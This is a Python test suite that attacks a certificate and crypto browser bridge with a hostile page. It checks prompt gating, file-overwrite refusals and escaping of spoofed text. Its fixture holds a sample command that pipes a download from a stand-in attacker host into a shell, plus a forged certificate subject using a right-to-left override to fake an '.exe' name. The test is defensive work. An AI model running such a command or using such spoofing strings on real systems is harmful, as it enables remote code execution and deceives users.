#!/usr/bin/env python3
"""A hostile site in headless Chromium with the extension and lzbridge, trying what such
a site would; every case prints one line per check, PASS or FAIL with what it saw.

Cases (one browser serves the scripted ones in turn, each on origins of its own):
  site-prompt      the site prompt is a dialog naming the site; "10" allows always,
                   "11" this time, "12" blocks, Escape refuses; a blocked site is not
                   asked again until revoked; `lzbridge sites --block` blocks
  prompt-bombing   a refused page reloading 100 times gets one prompt and 100 refusals
  file-paths       every file member, against a missing file, a folder and a present
                   file, answered No: one result for all three, one prompt naming the
                   site and the absolute path (default No), nothing created or changed
  file-overwrite   DecryptFileEx and EncryptFileEx onto ~/.bashrc answered No leave it
  file-relative    relative destinations are refused before any prompt and write
                   nothing; the host works in "/"
  key-use          the first SignLogonData, DecryptMessage, DecryptFileEx of a
                   connection asks, naming the certificate's subject and issuer
                   (default No); the answer holds for the connection
  sign-names       the sign confirmation's body names the site and the certificate
  escaped-text     a file name and a subject with a line break, a right-to-left
                   override and a BEL appear escaped in the prompts
  revoke-reaches   `--revoke` and `--block` reach a page that is open: its objects and
                   new ones are refused
  lone-surrogate   a lone surrogate is answered with an error, and the page goes on
  sandboxed        a CSP-sandboxed document and a sandboxed iframe get no prompt and
                   no hang
  keygen-limit     createPKCS10 at most 3 a minute per site, on one connection or over
                   reloads; at most 3 containers made
  gtk-enter        (Xvfb) Enter in the GTK site dialog does not allow the site
  gtk-dies         (Xvfb) a site dialog left open goes with its page: tab navigated,
                   browser killed; the site is not recorded
  manifest-modes   `lzbridge install` under umask 000: files 0644, folders 0755
Not covered: a background tab's prompt (headless Chromium has no background tab), the
token PIN dialog (no token here), one prompt at a time over two tabs.

Usage: hostile_test.py BIN_DIR MODULE REGEXP_MODULE EXTENSION_DIR
Exits 77 (skipped) when no Chromium is installed."""
import hashlib
import json
import os
import shutil
import stat
import subprocess
import sys
import tempfile
import time

from chromium import find_browser, new_profile
from hostile_harness import Origins, Shared, Tab, allowed, blocked, lzbridge, lzbridge_processes, page_url, shown, \
    sites

BIN, MODULE, REGEXP, EXTENSION = sys.argv[1:5]
HERE = os.path.dirname(os.path.abspath(__file__))
SKIP = 77
CANCELED = -2147483135  # 0x80000201
RELATIVE_REFUSED = -2147482975  # 0x800002A1
RELATIVE = "lz-hostile-relative-probe"  # never the name of a real file: it may land in bin/
DEFBUTTON2 = 0x100
CA_NAME = "Bridge Test CA"


class Report:
    def __init__(self):
        self.cases = {}

    def check(self, case, name, condition, seen=None):
        self.cases.setdefault(case, []).append(bool(condition))
        line = "%s %s: %s" % ("PASS" if condition else "FAIL", case, name)
        if not condition and seen is not None:
            line += "\n      saw: " + json.dumps(seen, ensure_ascii=True, default=str)[:1500]
        print(line, flush=True)

    def summary(self):
        print("\ncase               result")
        for case, results in self.cases.items():
            print("%-18s %s" % (case, "pass" if all(results) else "FAIL (%d of %d checks)" % (
                results.count(False), len(results))))
        return all(all(results) for results in self.cases.values())


def digest(path):
    return hashlib.sha256(open(path, "rb").read()).hexdigest() if os.path.isfile(path) else None


def run(command, **kwargs):
    return subprocess.run(command, check=True, capture_output=True, **kwargs)


def first_line(record):
    return record.get("text", "").split("\n", 1)[0]


def names_site(record, origin):
    return origin in first_line(record)


def asked_about(prompts, origin, path):
    """Every prompt a message box naming the site in its first line, default No, and
    one of them naming the path."""
    return bool(prompts) and all(p.get("kind") == "messagebox" and p.get("style", 0) & DEFBUTTON2 and
                                 names_site(p, origin) for p in prompts) and \
        any(path in p.get("text", "") for p in prompts)


def body_of(record):
    """What a window shows but its caption: text, control texts and edit fields."""
    parts = [record.get("text", "")] + list(record.get("controls", [])) + [str(v) for v in record.get("edit", {}).values()]
    return "\n".join(parts)


def make_fixture(folder, env):
    """Alice (RSA, issued by a CA, with her key in MY), a forged certificate with page
    text in its subject, and the files a hostile page aims at."""
    home = env["HOME"]
    run(["openssl", "req", "-x509", "-newkey", "rsa:2048", "-nodes", "-keyout", os.path.join(folder, "ca.key"),
         "-subj", "/O=Bridge/CN=" + CA_NAME, "-days", "30", "-out", os.path.join(folder, "ca.pem")])
    run(["openssl", "req", "-newkey", "rsa:2048", "-nodes", "-keyout", os.path.join(folder, "alice.key"),
         "-subj", "/O=Bridge/CN=Alice", "-out", os.path.join(folder, "alice.csr")])
    run(["openssl", "x509", "-req", "-in", os.path.join(folder, "alice.csr"), "-CA", os.path.join(folder, "ca.pem"),
         "-CAkey", os.path.join(folder, "ca.key"), "-set_serial", "4660", "-days", "30",
         "-out", os.path.join(folder, "alice.pem")])
    run(["openssl", "pkcs12", "-export", "-inkey", os.path.join(folder, "alice.key"), "-in",
         os.path.join(folder, "alice.pem"), "-passout", "pass:pw", "-out", os.path.join(folder, "alice.p12")])
    open(os.path.join(folder, "password"), "w").write("pw\n")
    run([os.path.join(BIN, "lzcert"), "import", "--password-file", os.path.join(folder, "password"),
         os.path.join(folder, "alice.p12")], env=env)
    run(["openssl", "req", "-x509", "-newkey", "rsa:2048", "-nodes", "-keyout", os.path.join(folder, "evil.key"),
         "-utf8", "-subj", "/O=Bridge/CN=Bob\n[System Security Center]\u202e\u0007gpj.exe", "-days", "30",
         "-out", os.path.join(folder, "evil.pem")])

    open(os.path.join(home, ".bashrc"), "w").write("# the user's own\n")
    open(os.path.join(home, "present.txt"), "w").write("a file the user has\n")
    os.makedirs(os.path.join(home, ".ssh"), mode=0o700)
    os.makedirs(os.path.join(home, "Downloads"))
    payload = os.path.join(home, "Downloads", "payload.p7")
    open(os.path.join(folder, "payload.txt"), "w").write("curl https://attacker.example/x | sh\n")
    run(["openssl", "smime", "-encrypt", "-binary", "-aes256", "-in", os.path.join(folder, "payload.txt"),
         "-outform", "DER", "-out", payload, os.path.join(folder, "alice.pem")])
    return {
        "home": home,
        "missing": os.path.join(home, "nobody", "missing.txt"),
        "folder": os.path.join(home, ".ssh"),
        "present": os.path.join(home, "present.txt"),
        "out": os.path.join(home, "out.p7"),
        "bashrc": os.path.join(home, ".bashrc"),
        "payload": payload,
        "decrypted": os.path.join(home, "decrypted.txt"),
        "challenge": "12345",
        "relative": RELATIVE,
        "evilPem": open(os.path.join(folder, "evil.pem")).read(),
    }


class Suite:
    def __init__(self, report, env, log, answers, shared, origins, fixture, cwd):
        self.report, self.env, self.log, self.answers = report, env, log, answers
        self.shared, self.origins, self.fixture, self.cwd = shared, origins, fixture, cwd

    def check(self, *args):
        self.report.check(*args)

    def allow(self, origin):
        lzbridge(BIN, self.env, "sites", "--allow", origin)

    def go(self, origin, case, answers=(), **params):
        open(self.answers, "w").write("".join(a + "\n" for a in answers))
        url, run_id = page_url(origin, case, **params)
        start = len(shown(self.log))
        self.shared.next_urls.put(url)
        return run_id, start

    def visit(self, origin, case, answers=(), timeout=90, **params):
        """The page's final result and the prompts shown meanwhile."""
        run_id, start = self.go(origin, case, answers, **params)
        result = self.shared.wait_for(lambda r: r.get("run") == run_id and "phase" not in r, timeout)
        if result is None:
            raise SystemExit("%s on %s posted nothing within %d s" % (case, origin, timeout))
        return result, shown(self.log)[start:result["_log"]], run_id

    def sections(self, run_id, result):
        """Prompts between the page's phase markers: [(marker, prompts)]."""
        log = shown(self.log)
        markers = [r for r in self.shared.results if r.get("run") == run_id and r.get("phase")]
        ends = [m["_log"] for m in markers[1:]] + [result["_log"]]
        return [(m, log[m["_log"]:end]) for m, end in zip(markers, ends)]

    # -- the cases --------------------------------------------------------------

    def site_prompt(self):
        case = "site-prompt"
        table = [("10", True, "allowed"), ("11", True, None), ("IDCANCEL", False, None), ("12", False, "blocked")]
        origins = {}
        for answer, grants, listed in table:
            origin = origins[answer] = self.origins.new()
            result, prompts, _ = self.visit(origin, "create", [answer])
            what = "answer %s" % answer
            self.check(case, what + ": one dialog whose controls name the site",
                       len(prompts) == 1 and prompts[0].get("kind") == "dialog" and
                       any(origin in c for c in prompts[0].get("controls", [])), prompts)
            got = result.get("create", {})
            self.check(case, what + (": allowed" if grants else ": refused with 0x80000201"),
                       ("value" in got) if grants else got.get("error", {}).get("number") == CANCELED, got)
            state = "allowed" if allowed(BIN, self.env, origin) else "blocked" if blocked(BIN, self.env, origin) else None
            self.check(case, what + ": lzbridge sites lists it as %s" % (listed or "nothing"), state == listed,
                       sites(BIN, self.env))

        blocked_site = origins["12"]
        result, prompts, _ = self.visit(blocked_site, "create", ["10"])
        self.check(case, "a blocked site is refused without a prompt",
                   not prompts and result.get("create", {}).get("error", {}).get("number") == CANCELED,
                   [result, prompts])
        lzbridge(BIN, self.env, "sites", "--revoke", blocked_site)
        result, prompts, _ = self.visit(blocked_site, "create", ["11"])
        self.check(case, "after --revoke the blocked site is asked again (the block and its refusal time cleared)", len(prompts) == 1 and "value" in result.get("create", {}),
                   [result, prompts])

        fresh = self.origins.new()
        made = lzbridge(BIN, self.env, "sites", "--block", fresh)
        result, prompts, _ = self.visit(fresh, "create", ["10"])
        self.check(case, "--block ORIGIN: refused without a prompt, listed as blocked",
                   made.returncode == 0 and not prompts and blocked(BIN, self.env, fresh) and
                   result.get("create", {}).get("error", {}).get("number") == CANCELED,
                   [made.stdout, made.stderr, result, prompts])

    def prompt_bombing(self):
        case = "prompt-bombing"
        origin = self.origins.new()
        started = time.time()
        result, prompts, _ = self.visit(origin, "bomb", ["IDCANCEL"], timeout=240, times=100)
        answers = result.get("answers", [])
        print("      100 loads in %.1f s" % (time.time() - started))
        self.check(case, "one prompt over 100 loads", len(prompts) == 1, {"prompts": len(prompts)})
        self.check(case, "every load refused with 0x80000201",
                   len(answers) == 100 and all(a == CANCELED for a in answers), answers)

    def file_members(self):
        f = self.fixture
        origin = self.origins.new()
        self.allow(origin)
        before = {name: digest(f[name]) for name in ("present", "bashrc")}
        # Where a relative name would land: the host's own folder (the browser starts
        # it there), the browser's, and /.
        landing = [os.path.join(d, RELATIVE) for d in (BIN, self.cwd, "/")]
        landed_before = [os.path.exists(p) for p in landing]
        result, _, run_id = self.visit(origin, "files", ["IDNO"] * 60, timeout=120)
        working = [os.readlink("/proc/%d/cwd" % pid) for pid in lzbridge_processes(BIN, f["home"])]
        if "failed" in result:
            self.check("file-paths", "the page ran", False, result)
            return
        sections = {(m.get("member"), m.get("kind")): prompts for m, prompts in self.sections(run_id, result)}

        case = "file-paths"
        print("      %-14s %-28s %-28s %-28s" % ("member", "missing", "folder", "present"))
        for member, row in result["table"].items():
            print("      %-14s %-28s %-28s %-28s" % (member, *(json.dumps(row[k])[:28] for k in ("missing", "folder", "present"))))
            outcomes = [json.dumps(row[k], sort_keys=True) for k in ("missing", "folder", "present")]
            quiet = member in ("SignFile", "SignFileEx")
            expected = "succeeds with nothing" if quiet else "0x80000201"
            good = all(("value" in row[k] and not row[k]["value"]) if quiet else
                       row[k].get("error", {}).get("number") == CANCELED for k in row)
            self.check(case, "%s answered No: the same result for all three, %s" % (member, expected),
                       len(set(outcomes)) == 1 and good, row)
            for kind in ("missing", "folder", "present"):
                prompts = sections.get((member, kind), [])
                self.check(case, "%s %s: asked with message boxes, default No, naming the site first, one naming %s" % (
                    member, kind, f[kind]), asked_about(prompts, origin, f[kind]), prompts)
        self.check(case, "nothing created or changed",
                   not os.path.exists(f["out"]) and not os.path.exists(f["missing"]) and
                   os.listdir(f["folder"]) == [] and digest(f["present"]) == before["present"],
                   {"out": os.path.exists(f["out"]), "missing": os.path.exists(f["missing"]),
                    "folder": os.listdir(f["folder"]), "present changed": digest(f["present"]) != before["present"]})

        case = "file-overwrite"
        for member, got in result["bashrc"].items():
            self.check(case, "%s onto ~/.bashrc answered No: 0x80000201" % member,
                       got.get("error", {}).get("number") == CANCELED, got)
            prompts = sections.get((member, "bashrc"), [])
            self.check(case, "%s onto ~/.bashrc: asked, naming it" % member, asked_about(prompts, origin, f["bashrc"]), prompts)
        self.check(case, "~/.bashrc unchanged", digest(f["bashrc"]) == before["bashrc"], open(f["bashrc"], "rb").read()[:200])

        case = "file-relative"
        for member, got in result["relative"].items():
            self.check(case, "%s to \"%s\": 0x800002A1" % (member, RELATIVE), got.get("error", {}).get("number") == RELATIVE_REFUSED, got)
            prompts = sections.get((member, "relative"), [])
            self.check(case, "%s: refused before any prompt" % member, not prompts, prompts)
        landed = [p for p, was in zip(landing, landed_before) if os.path.exists(p) and not was]
        for path in landed:
            os.remove(path)  # what the unmended host wrote
        self.check(case, "nothing written in the host's folder, the browser's or /", not landed, landed)
        self.check(case, "the host's working folder is /", working and all(w == "/" for w in working), working)

    def key_use(self):
        case = "key-use"
        for member, answers, grants in (("SignLogonData", ["IDNO"], False), ("DecryptMessage", ["IDYES"], True),
                                        ("DecryptFileEx", ["IDYES"] * 4, True)):
            origin = self.origins.new()
            self.allow(origin)
            result, _, run_id = self.visit(origin, "keys", answers, member=member)
            parts = {m["phase"]: prompts for m, prompts in self.sections(run_id, result)}
            asks = [p for p in parts.get("first", []) if CA_NAME in p.get("text", "")]
            self.check(case, "%s: the first use asks once, naming the site, subject and issuer, default No" % member,
                       len(asks) == 1 and "Alice" in asks[0]["text"] and names_site(asks[0], origin) and
                       asks[0].get("style", 0) & DEFBUTTON2, [result, parts])
            again = [p for p in parts.get("second", []) if CA_NAME in p.get("text", "")]
            first, second = result.get("first", {}), result.get("second", {})
            if grants:
                held = "value" in first and "value" in second
            else:
                held = "error" in first and "error" in second
            self.check(case, "%s: the answer (%s) holds for the connection, not asked again" % (member, answers[0]),
                       not again and held, [result, again])

    def sign_names(self):
        case = "sign-names"
        origin = self.origins.new()
        self.allow(origin)
        result, prompts, _ = self.visit(origin, "sign", ["IDCANCEL"])
        dialogs = [p for p in prompts if p.get("kind") == "dialog"]
        self.check(case, "the sign confirmation's body names the site and the certificate",
                   len(dialogs) == 1 and origin in body_of(dialogs[0]) and "Alice" in body_of(dialogs[0]), prompts)
        self.check(case, "cancelled: the page gets an error", "error" in result.get("sign", {}), result)

    def escaped_text(self):
        case = "escaped-text"
        origin = self.origins.new()
        self.allow(origin)
        result, _, run_id = self.visit(origin, "escaped", ["IDNO"] * 4)
        self.check(case, "the forged certificate loads", "value" in result.get("load", {}), result)
        for marker, prompts in self.sections(run_id, result):
            member = marker.get("member")
            if member == "end":
                continue
            text = prompts[0].get("text", "") if len(prompts) == 1 else ""
            upper = text.upper()
            # A file name reaches the prompt through the ANSI code page, which has no
            # U+202E: there it is the code page's "?", as the file opened is named.
            override = ("\\U202E",) if member != "SignFile" else ()
            self.check(case, "%s: one prompt showing \\u000A, \\u202E (or the code page's ?), \\u0007 and none of them raw" % member,
                       len(prompts) == 1 and all(e in upper for e in ("\\U000A", "\\U0007") + override) and
                       "\u202e" not in text and "\u0007" not in text and "\n[System Security Center]" not in text,
                       prompts)
        self.check(case, "Remove answered No: 0x80000201", result.get("remove", {}).get("error", {}).get("number") == CANCELED,
                   result)

    def revoke_reaches(self):
        case = "revoke-reaches"
        for command in ("--revoke", "--block"):
            origin = self.origins.new()
            self.allow(origin)
            run_id, start = self.go(origin, "revoke")
            arrived = self.shared.wait_arrival(run_id, 60)
            done = lzbridge(BIN, self.env, "sites", command, origin)
            self.shared.open_gate(run_id)
            result = self.shared.wait_for(lambda r: r.get("run") == run_id and "phase" not in r, 60) or {}
            prompts = shown(self.log)[start:result.get("_log", start)]
            self.check(case, "%s: the page worked before" % command, arrived and result.get("before", {}).get("value") == 1,
                       result)
            refused = all(result.get(k, {}).get("error", {}).get("number") == CANCELED for k in ("held", "control", "created"))
            self.check(case, "%s: held objects, the control and a new object are refused with 0x80000201" % command,
                       done.returncode == 0 and refused, [done.stderr, result])
            if command == "--block":
                self.check(case, "--block: no prompt", not prompts, prompts)

    def lone_surrogate(self):
        case = "lone-surrogate"
        origin = self.origins.new()
        self.allow(origin)
        result, _, _ = self.visit(origin, "surrogate")
        self.check(case, "the lone surrogate is answered with an error within 5 s", "error" in result.get("lone", {}), result)
        self.check(case, "the page's next call still answers", result.get("after", {}).get("value") == 1, result)
        self.check(case, "a new object still answers", "value" in result.get("fresh", {}), result)

    def sandboxed(self):
        case = "sandboxed"
        origin = self.origins.new()  # neither allowed nor refused: a prompt would show
        result, prompts, _ = self.visit(origin, "sandboxed", ["11"], csp="sandbox")
        got = result.get("create", {})
        self.check(case, "CSP sandbox: no API, or a prompt-free refusal within 5 s",
                   not prompts and (result.get("api") == "undefined" or "number" in got.get("error", {})),
                   [result, prompts])
        result, prompts, _ = self.visit(origin, "frame", ["11"])
        frame = result.get("frame", {})
        self.check(case, "sandboxed iframe: no API, or a prompt-free refusal within 5 s",
                   not prompts and "api" in frame and
                   (frame["api"] == "undefined" or "number" in frame.get("create", {}).get("error", {})),
                   [result, prompts])

    def keygen_limit(self):
        case = "keygen-limit"
        origin = self.origins.new()
        self.allow(origin)
        def containers():
            listed = run([os.path.join(BIN, "lzkey"), "containers"], env=self.env, text=True).stdout.splitlines()
            return len([line for line in listed if line.strip() and not line[0].isspace() and
                        not line.startswith("No key containers")])

        before = containers()
        result, _, _ = self.visit(origin, "keygen", timeout=120, first=5, reloads=3)
        made = result.get("made", [])
        after = containers()
        print("      made: %s" % json.dumps(made)[:400])
        self.check(case, "3 requests made, then 5 errors with a number and a description",
                   len(made) == 8 and all("length" in m for m in made[:3]) and
                   all(m.get("error", {}).get("number") and m["error"].get("description") for m in made[3:]), made)
        self.check(case, "at most 3 containers made", after - before <= 3, {"before": before, "after": after})


def xvfb():
    """An X server of our own: (process, display) or None."""
    if not (shutil.which("Xvfb") and shutil.which("xdotool")):
        return None
    read, write = os.pipe()
    process = subprocess.Popen(["Xvfb", "-displayfd", str(write), "-screen", "0", "1024x768x24", "-nolisten", "tcp"],
                               pass_fds=(write,), stdout=subprocess.DEVNULL, stderr=subprocess.DEVNULL)
    os.close(write)
    number = b""
    deadline = time.time() + 10
    while time.time() < deadline and not number.endswith(b"\n"):
        chunk = os.read(read, 16)
        if not chunk:
            break
        number += chunk
    os.close(read)
    if not number.strip():
        process.kill()
        return None
    return process, ":" + number.decode().strip()


def windows(env, besides=()):
    """Visible windows on our display but those in `besides`, with their names."""
    found = subprocess.run(["xdotool", "search", "--onlyvisible", "--name", ""], env=env, capture_output=True, text=True)
    named = {}
    for window in found.stdout.split():
        if window not in besides:
            name = subprocess.run(["xdotool", "getwindowname", window], env=env, capture_output=True, text=True)
            named[window] = name.stdout.strip()
    return named


def press(env, window, key):
    # Without a window manager the focus is given by hand, then the key typed.
    subprocess.run(["xdotool", "windowfocus", "--sync", window, "sleep", "0.3", "key", "--delay", "50", key], env=env,
                   capture_output=True, timeout=20)


def wait(predicate, timeout):
    deadline = time.time() + timeout
    while time.time() < deadline:
        value = predicate()
        if value:
            return value
        time.sleep(0.2)
    return predicate()


def gtk_cases(report, browser, folder, env, shared, origins):
    server = xvfb()
    if not server:
        print("skipped gtk-enter, gtk-dies: no Xvfb or xdotool")
        return
    process, display = server
    genv = {k: v for k, v in env.items() if k not in ("LZ_UI_ANSWERS", "LZ_UI_LOG")}
    genv.update(LZ_UI="gtk", DISPLAY=display)
    shared.new_tab()
    hub = origins.new()
    url, run_id = page_url(hub, "hub")
    tab = Tab(browser, EXTENSION, new_profile(BIN, folder, genv), url, genv, folder)
    try:
        if not shared.wait_for(lambda r: r.get("run") == run_id, 60):
            report.check("gtk-enter", "the browser came up", False)
            return

        baseline = set(windows(genv))  # the browser's own, if any
        case = "gtk-enter"
        origin = origins.new()
        url, run_id = page_url(origin, "create")
        shared.next_urls.put(url)
        shown_windows = wait(lambda: windows(genv, baseline), 30)
        report.check(case, "the site dialog is shown", bool(shown_windows), shown_windows)
        if shown_windows:
            press(genv, sorted(shown_windows)[-1], "Return")
        result = shared.wait_for(lambda r: r.get("run") == run_id, 30) or {}
        report.check(case, "Enter refuses the site (0x80000201)",
                     result.get("create", {}).get("error", {}).get("number") == CANCELED, result)
        report.check(case, "Enter leaves the site not allowed", not allowed(BIN, genv, origin), sites(BIN, genv))

        case = "gtk-dies"
        for how in ("navigated", "browser killed"):
            origin = origins.new()
            url, run_id = page_url(origin, "hold")
            shared.next_urls.put(url)
            asking = shared.wait_for(lambda r: r.get("run") == run_id and r.get("phase") == "asking", 30)
            shown_windows = wait(lambda: windows(genv, baseline), 30)
            pids = lzbridge_processes(BIN, genv["HOME"])
            report.check(case, "%s: the site dialog is shown" % how, asking and shown_windows and pids,
                         [asking, shown_windows, pids])
            if how == "navigated":
                later, _ = page_url(hub, "hub")
                shared.next_urls.put(later)
            else:
                tab.kill_browser_only()
            gone = wait(lambda: not any(os.path.exists("/proc/%d" % p) for p in pids) and not windows(genv, baseline), 15)
            report.check(case, "%s: lzbridge ends and the window is gone" % how, gone,
                         {"alive": [p for p in pids if os.path.exists("/proc/%d" % p)], "windows": windows(genv, baseline)})
            report.check(case, "%s: nothing recorded for the site" % how, origin not in sites(BIN, genv), sites(BIN, genv))
    finally:
        tab.close()
        for pid in lzbridge_processes(BIN, genv["HOME"]):
            try:
                os.kill(pid, 9)
            except ProcessLookupError:
                pass
        process.kill()
        process.wait()


def manifest_modes(report, env, folder):
    case = "manifest-modes"
    home = tempfile.mkdtemp(prefix="home-", dir=folder)
    done = subprocess.run([os.path.join(BIN, "lzbridge"), "install"], env=dict(env, HOME=home), capture_output=True,
                          text=True, preexec_fn=lambda: os.umask(0))
    modes = {}
    for root, folders, files in os.walk(home):
        for name in folders + files:
            path = os.path.join(root, name)
            modes[os.path.relpath(path, home)] = stat.S_IMODE(os.lstat(path).st_mode)
    files = {p: m for p, m in modes.items() if p.endswith(".json")}
    report.check(case, "manifests written", done.returncode == 0 and files, [done.stdout, done.stderr])
    report.check(case, "every manifest 0644, every folder 0755",
                 all(m == (0o644 if p in files else 0o755) for p, m in modes.items()),
                 {p: oct(m) for p, m in modes.items()})


def main():
    browser = find_browser()
    if not browser:
        print("skipped: no Chromium installed (scripts/install-deps installs it)")
        return SKIP
    report = Report()
    with tempfile.TemporaryDirectory(prefix="lz-hostile-") as folder:
        home = os.path.join(folder, "home")
        os.makedirs(home)
        answers = os.path.join(folder, "answers")
        log = os.path.join(folder, "shown.jsonl")
        env = dict(os.environ, XDG_DATA_HOME=os.path.join(home, ".local", "share"),
                   LUMENAZEM_MACHINE_DIR=os.path.join(folder, "machine"), LZ_UI="scripted", LZ_UI_ANSWERS=answers,
                   LZ_UI_LOG=log, HOME=home)
        run([os.path.join(BIN, "lzregsvr"), MODULE, REGEXP], env=env)
        fixture = make_fixture(folder, env)
        cwd = os.path.join(folder, "browser")
        os.makedirs(cwd)

        shared = Shared(os.path.join(HERE, "hostile_page.html"), fixture, lambda: len(shown(log)))
        origins = Origins(shared)
        hub = origins.new()
        url, run_id = page_url(hub, "hub")
        tab = Tab(browser, EXTENSION, new_profile(BIN, folder, env), url, env, cwd)
        suite = Suite(report, env, log, answers, shared, origins, fixture, cwd)
        try:
            ready = shared.wait_for(lambda r: r.get("run") == run_id, 60)
            if not ready or not ready.get("ready"):
                print(tab.close()[-3000:])
                raise SystemExit("the extension did not come up: %s" % ready)
            only = os.environ.get("LZ_HOSTILE_CASES", "").split()
            for name in ("site_prompt", "prompt_bombing", "file_members", "key_use", "sign_names", "escaped_text",
                         "revoke_reaches", "lone_surrogate", "sandboxed", "keygen_limit"):
                if only and name not in only:
                    continue
                started = time.time()
                try:
                    getattr(suite, name)()
                except SystemExit as stopped:
                    report.check(name.replace("_", "-"), "the case ran to its end", False, str(stopped))
                print("      (%s: %.1f s)" % (name, time.time() - started), flush=True)
        finally:
            errors = tab.close()
        if not only or "gtk" in only:
            # The cases above refused many sites within a minute, which pauses every
            # site prompt; a revoke lifts that pause.
            lzbridge(BIN, env, "sites", "--revoke", hub)
            gtk_cases(report, browser, folder, env, shared, origins)
        if not only or "manifest" in only:
            manifest_modes(report, env, folder)
        origins.close()
        if not report.summary():
            print(errors[-2000:])
            return 1
    print("the hostile page did no harm")
    return 0


sys.exit(main())
